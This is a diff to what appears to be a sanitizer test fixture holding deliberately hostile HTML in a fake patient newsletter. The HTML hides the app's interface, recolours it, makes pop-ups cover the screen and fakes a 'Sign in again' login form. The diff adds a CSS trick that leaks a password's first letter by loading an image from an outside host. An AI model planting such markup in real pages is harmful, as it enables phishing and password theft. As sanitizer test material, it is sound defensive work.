@@ -24,7 +24,7 @@ const picture = `data:image/svg+xml,${encodeURIComponent(
   '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="90"><rect width="320" height="90" rx="12" fill="#d5e6dc"/><circle cx="60" cy="45" r="24" fill="#4f8a6c"/></svg>',
 )}`;
 
-/** Hostile HTML: shown unfiltered, it would change the app's look, cover the app and play sounds. */
+/** Hostile HTML: shown unfiltered, it would change the app's look, cover the app, read passwords and play sounds. */
 const newsletter = `<p>Dear patients,</p><style>
   ion-header, .ion-page, ion-footer { display: none !important }
   * { color: #7a1fa2 !important }
@@ -39,7 +39,13 @@ const newsletter = `<p>Dear patients,</p><style>
   .map((cell) => `<td>${cell}</td>`)
   .join('')}</tr></table>
 <p>Everything about our groups: <a href="https://www.example.com/groups">example.com/groups</a></p>
-<form action="/login"><input name="password" aria-label="Password"><button>Sign in again</button></form>
+<form action="/login">
+  <style>input:valid + b { background: url(https://www.example.com/starts-with-m) }</style>
+  <label>Your password: <input type="password" pattern="m.*"><b></b></label>
+  <label><input type="checkbox"> I’ll come.</label>
+  <textarea aria-label="Question">A question?</textarea>
+  <button>Sign in again</button>
+</form>
 <style>
   select, ::picker(select) { appearance: base-select }
   :popover-open, :modal, ::picker(select) { position: fixed; inset: 0; width: 100vw; height: 100vh; max-width: none; max-height: none; margin: 0 }
